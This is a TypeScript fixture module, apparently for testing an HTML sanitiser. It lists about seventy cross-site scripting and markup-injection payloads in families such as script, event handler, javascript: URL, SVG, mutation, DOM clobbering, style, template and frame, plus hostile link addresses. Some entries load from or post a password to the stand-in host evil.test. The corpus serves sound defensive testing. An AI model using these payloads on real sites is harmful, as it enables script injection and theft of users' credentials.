// Hostile texts a shop could send in a markup, text or address field: used by
// the sanitiser's tests, the browser suite and the sweep. Each calls
// `__vu(n)` if it ever runs, so a run can be seen, not guessed.

export type FamilleVecteur =
  | 'script' | 'evenement' | 'javascript' | 'svg' | 'mutation' | 'clobbering' | 'style' | 'formulaire'
  | 'gabarit' | 'cadre'

/**
 * One entry of the corpus: a text to feed in and the family it is filed under. It holds no
 * expected result, so the reader of the list has to know what must hold. For a text with a call,
 * that is the marker staying uncalled; for one without, such as the full-window "Fermé" block,
 * only the resulting markup or page can tell.
 */
export interface Vecteur {
  /**
   * Files the entry by its main subject, which is not a strict partition: a javascript: address
   * also occurs under svg, formulaire and cadre, and an onerror handler under svg, mutation and
   * gabarit. A test that filters on one family therefore does not meet every entry built on the
   * same technique.
   */
  famille: FamilleVecteur
  /**
   * The text exactly as it is to be fed in. Character references stay undecoded because turning
   * them into letters is the HTML parser's work: &#106;avascript: becomes javascript: only once
   * parsed. Some texts are broken markup and must stay so; the one with __vu(5) has no closing
   * bracket. Trimming, decoding or tidying an entry changes the case it covers.
   */
  texte: string
}

/**
 * Lets the compiler check the family where the entry is written, and passes the text through
 * unchanged. The plain quotes around the texts matter: ${__vu(52)} stays literal text in them,
 * whereas backquotes would make it an expression evaluated as the module loads.
 */
const v = (famille: FamilleVecteur, texte: string): Vecteur => ({ famille, texte })

/** The marker a vector calls when it runs. */
export const MARQUE = '__vu'

/**
 * The call numbers that can be read here lie between 1 and 56, those of ADRESSES_HOSTILES between
 * 60 and 71, and none is used twice, so a recorded number leads back to one entry; a new entry
 * needs a free one. An entry can hold two, as 50 for the click and 51 for the bound title. MARQUE
 * is not spliced into the texts: renaming it alone leaves them calling the old name. The
 * clobbering and style entries hold no call, so a silent marker proves nothing about them.
 */
export const VECTEURS: Vecteur[] = [
  v('script', '<script>__vu(1)</script>'),
  v('script', '<SCRIPT SRC="https://evil.test/x.js"></SCRIPT>'),
  v('script', '<scr<script>ipt>__vu(2)</scr</script>ipt>'),
  v('script', '<p>a</p><script type="module">__vu(3)</script>'),
  v('evenement', '<img src="x" onerror="__vu(4)">'),
  v('evenement', '<img src=x onerror=__vu(5)//'),
  v('evenement', '<p onclick="__vu(6)">touchez</p>'),
  v('evenement', '<body onload="__vu(7)">'),
  v('evenement', '<details open ontoggle="__vu(8)"><summary>x</summary></details>'),
  v('evenement', '<video><source onerror="__vu(9)"></video>'),
  v('evenement', '<input autofocus onfocus="__vu(10)">'),
  v('evenement', '<div onpointerenter="__vu(11)" style="width:100vw;height:100vh">x</div>'),
  v('evenement', '<img src="x" ONERROR="__vu(12)">'),
  v('evenement', '<img/src="x"/onerror="__vu(13)">'),
  v('evenement', '<audio src=x onerror=__vu(14)>'),
  v('evenement', '<marquee onstart="__vu(15)">x</marquee>'),
  v('javascript', '<a href="javascript:__vu(16)">lien</a>'),
  v('javascript', '<a href="JaVaScRiPt:__vu(17)">lien</a>'),
  v('javascript', '<a href="&#106;avascript:__vu(18)">lien</a>'),
  v('javascript', '<a href="&#x6A;&#x61;vascript:__vu(19)">lien</a>'),
  v('javascript', '<a href="java&#x09;script:__vu(20)">lien</a>'),
  v('javascript', '<a href="java&Tab;script:__vu(21)">lien</a>'),
  v('javascript', '<a href="&#14;javascript:__vu(22)">lien</a>'),
  v('javascript', '<a href="  javascript:__vu(23)">lien</a>'),
  v('javascript', '<a href="javascript&colon;__vu(24)">lien</a>'),
  v('javascript', '<a href="jav&#x0A;ascript:__vu(25)">lien</a>'),
  v('javascript', '<a href="data:text/html;base64,PHNjcmlwdD5fX3Z1KDI2KTwvc2NyaXB0Pg==">lien</a>'),
  v('javascript', '<a href="vbscript:__vu(27)">lien</a>'),
  v('javascript', '<img src="javascript:__vu(28)">'),
  v('javascript', '<a href="javascript://%0a__vu(29)">lien</a>'),
  v('svg', '<svg onload="__vu(30)"></svg>'),
  v('svg', '<svg><script>__vu(31)</script></svg>'),
  v('svg', '<svg><a xlink:href="javascript:__vu(32)"><text x="0" y="20">x</text></a></svg>'),
  v('svg', '<svg><animate onbegin="__vu(33)" attributeName="x" dur="1s"></animate></svg>'),
  v('svg', '<svg><set attributeName="href" to="javascript:__vu(34)"></set></svg>'),
  v('svg', '<svg><foreignObject><img src=x onerror=__vu(35)></foreignObject></svg>'),
  v('svg', '<math><a xlink:href="javascript:__vu(36)">x</a></math>'),
  v('svg', '<img src="data:image/svg+xml,<svg onload=__vu(37)>">'),
  v('mutation', '<noscript><p title="</noscript><img src=x onerror=__vu(38)>"></noscript>'),
  v('mutation', '<svg></p><style><a id="</style><img src=1 onerror=__vu(39)>">'),
  v('mutation', '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=__vu(40)&gt;">'),
  v('mutation', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=__vu(41)>'),
  v('mutation', '<xmp><img src=x onerror=__vu(42)></xmp>'),
  v('mutation', '<title><img src=x onerror=__vu(43)></title>'),
  v('mutation', '<textarea><img src=x onerror=__vu(44)></textarea>'),
  v('mutation', '<a title="a&lt;/a&gt;&lt;img src=x onerror=__vu(45)&gt;">x</a>'),
  v('mutation', '<table><caption><svg><style><img src=x onerror=__vu(46)></style></svg></caption></table>'),
  v('clobbering', '<img name="cookie" src="x.png">'),
  v('clobbering', '<form id="document"><input name="cookie"></form>'),
  v('clobbering', '<a id="SITE_URL" href="https://evil.test/">x</a>'),
  v('clobbering', '<img id="__proto__" src="x.png">'),
  v('clobbering', '<a id="trustedTypes" name="trustedTypes" href="#">x</a>'),
  v('clobbering', '<p id="app">faux cadre</p>'),
  v('style', '<style>body{display:none}</style>'),
  v('style', '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">Fermé</div>'),
  v('style', '<p style="background:url(https://evil.test/x.png)">x</p>'),
  v('style', '<link rel="stylesheet" href="https://evil.test/a.css">'),
  v('style', '<table background="https://evil.test/p.png"><tr><td>x</td></tr></table>'),
  v('style', '<p class="popup">x</p>'),
  v('style', '<img srcset="https://evil.test/a.png 1x" src="x.png">'),
  v('formulaire', '<form action="https://evil.test/vol"><input type="password" name="mdp"><button>OK</button></form>'),
  v('formulaire', '<button formaction="javascript:__vu(47)">OK</button>'),
  v('formulaire', '<select><option>a</option></select><textarea>b</textarea>'),
  v('gabarit', '<p>{{ 7*7 }}</p>'),
  v('gabarit', '{{ constructor.constructor("__vu(48)")() }}'),
  v('gabarit', '<div v-html="\'<img src=x onerror=__vu(49)>\'"></div>'),
  v('gabarit', '<p @click="__vu(50)" :title="__vu(51)">x</p>'),
  v('gabarit', '${__vu(52)}'),
  v('cadre', '<iframe src="javascript:__vu(53)"></iframe>'),
  v('cadre', '<iframe srcdoc="<script>parent.__vu(54)</script>"></iframe>'),
  v('cadre', '<object data="javascript:__vu(55)"></object>'),
  v('cadre', '<embed src="https://evil.test/x.swf">'),
  v('cadre', '<meta http-equiv="refresh" content="0;url=javascript:__vu(56)">'),
  v('cadre', '<base href="https://evil.test/">'),
]

/** Addresses a shop could put in a link or picture field. */
export const ADRESSES_HOSTILES: string[] = [
  'javascript:__vu(60)',
  'JAVASCRIPT:__vu(61)',
  ' javascript:__vu(62)',
  '\tjavascript:__vu(63)',
  'java\tscript:__vu(64)',
  'java\nscript:__vu(65)',
  '\u0001javascript:__vu(66)',
  'javascript:/*x*/__vu(67)',
  'data:text/html,<script>__vu(68)</script>',
  'vbscript:__vu(69)',
  'jAvAsCrIpT:__vu(70)',
  '\u000bjavascript:__vu(71)',
]
